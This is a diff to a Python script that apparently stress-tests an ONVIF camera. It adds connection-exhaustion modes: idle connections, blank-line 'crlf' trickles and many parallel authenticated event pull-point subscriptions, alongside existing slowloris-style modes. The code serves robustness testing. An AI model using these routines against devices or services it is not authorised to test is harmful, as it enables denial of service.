@@ -4,7 +4,8 @@ MODE attrs: one request whose Body element carries ARG attributes, sent as fast 
 takes it; bad: ARG bad requests (bad XML, unknown operation, wrong login) spread over the SOURCE
 addresses, one after the other on a kept connection of each; trickle: one request sent one byte every ARG seconds; hold: ARG connections opened
 (spread over the SOURCE addresses) and left idle; half: ARG connections from each SOURCE that send half a request header and
-are opened again when the camera closes them; slow: from each SOURCE one authenticated
+are opened again when the camera closes them; idle: ARG connections from each SOURCE that send nothing,
+opened again when closed; crlf: the same sending a blank line every half second; slow: from each SOURCE one authenticated
 GetProfiles (ATTACK_USER, ATTACK_PASSWORD) sent over ARG seconds, again and again. SOURCE may
 be a comma-separated list of addresses; bodies: from each SOURCE N connections (ARG
 "N:DECLARED:SENT:TYPE", TYPE soap, mime, upload: a firmware upgrade, login-upload: one with a login,
@@ -298,7 +299,57 @@ elif mode == "pace":
                     answers[mid] = answers.get(mid, 0) + 1
                     delays.setdefault(mid, time.monotonic() - sent_at[mid])
     print(json.dumps({"sent": len(sent_at), "delays": delays, "answers": answers}), flush=True)
-elif mode in ("half", "slow", "bodies"):
+elif mode == "pulls":
+    # From each SOURCE ARG kept connections, each with a pull point of its own that it pulls
+    # again and again (authenticated), until standard input closes.
+    import http.client
+    import re
+    stop = threading.Event()
+    statuses, lock = {}, threading.Lock()
+    tev, wsa5 = "http://www.onvif.org/ver10/events/wsdl", "http://www.w3.org/2005/08/addressing"
+
+    def call(conn, path, body, header):
+        data = ('<?xml version="1.0"?><s:Envelope xmlns:s="http://www.w3.org/2003/05/soap-envelope"><s:Header>%s%s'
+                '</s:Header><s:Body>%s</s:Body></s:Envelope>' % (security_header(), header, body)).encode()
+        conn.request("POST", path, data, {"Content-Type": "application/soap+xml"})
+        resp = conn.getresponse()
+        return resp.status, resp.read().decode(errors="replace")
+
+    def puller(src):
+        conn = http.client.HTTPConnection(camera, PORT, timeout=30, source_address=(src, 0))
+        action = '<wsa5:Action xmlns:wsa5="%s">%s/EventPortType/CreatePullPointSubscriptionRequest</wsa5:Action>' % (
+            wsa5, tev)
+        status, text = call(conn, "/onvif/device_service", '<tev:CreatePullPointSubscription xmlns:tev="%s">'
+                            '<tev:InitialTerminationTime>PT600S</tev:InitialTerminationTime>'
+                            '</tev:CreatePullPointSubscription>' % tev, action)
+        address = re.search(r"<[\w-]+:Address>([^<]+)</[\w-]+:Address>", text).group(1)
+        path = "/" + address.split("/", 3)[3]
+        hdr = ('<wsa5:Action xmlns:wsa5="%s">%s/PullPointSubscription/PullMessagesRequest</wsa5:Action>'
+               '<wsa5:To xmlns:wsa5="%s">%s</wsa5:To>' % (wsa5, tev, wsa5, address))
+        while not stop.is_set():
+            try:
+                status, _ = call(conn, path, '<tev:PullMessages xmlns:tev="%s"><tev:Timeout>PT60S</tev:Timeout>'
+                                 '<tev:MessageLimit>10</tev:MessageLimit></tev:PullMessages>' % tev, hdr)
+            except (OSError, http.client.HTTPException):
+                conn.close()
+                conn = http.client.HTTPConnection(camera, PORT, timeout=30, source_address=(src, 0))
+                status = 0
+            with lock:
+                statuses[str(status)] = statuses.get(str(status), 0) + 1
+
+    threads = [threading.Thread(target=puller, args=(src,), daemon=True) for src in SOURCES for _ in range(int(arg))]
+    for t in threads:
+        t.start()
+    while sum(statuses.values()) < len(threads) and time.monotonic() - start < 20:
+        time.sleep(0.05)  # every puller has had a pull answered: all of them are pulling
+    print("ready", flush=True)
+    sys.stdin.read()
+    stop.set()
+    for t in threads:
+        t.join(5)
+    with lock:
+        print(json.dumps({"statuses": statuses}), flush=True)
+elif mode in ("half", "slow", "bodies", "idle", "crlf"):
     stop = threading.Event()
     counts = {"opened": 0, "closed": 0, "answered": 0, "statuses": {}, "slowest": 0.0}
     lock = threading.Lock()
@@ -388,8 +439,29 @@ elif mode in ("half", "slow", "bodies"):
                 count("closed")
             s.close()
 
-    per = int(arg) if mode == "half" else int(arg.split(":")[0]) if mode == "bodies" else 1
-    target = {"half": half, "slow": slow, "bodies": bodies}[mode]
+    def idle(src):
+        send_and_hold(src, lambda: b"")
+
+    def crlf(src):
+        # Blank lines, one every half second: bytes, but never a request.
+        while not stop.is_set():
+            s = opened(src)
+            if s is None:
+                continue
+            try:
+                while not stop.is_set():
+                    s.sendall(b"\r\n")
+                    r, _, _ = select.select([s], [], [], 0.5)
+                    if r:
+                        line = first_line(s, 1)
+                        count("closed", line.split(" ", 2)[1] if line.count(" ") else None)
+                        break
+            except OSError:
+                count("closed")
+            s.close()
+
+    per = int(arg) if mode in ("half", "idle", "crlf") else int(arg.split(":")[0]) if mode == "bodies" else 1
+    target = {"half": half, "slow": slow, "bodies": bodies, "idle": idle, "crlf": crlf}[mode]
     threads = [threading.Thread(target=target, args=(src,), daemon=True)
                for src in SOURCES for _ in range(per)]
     for t in threads:
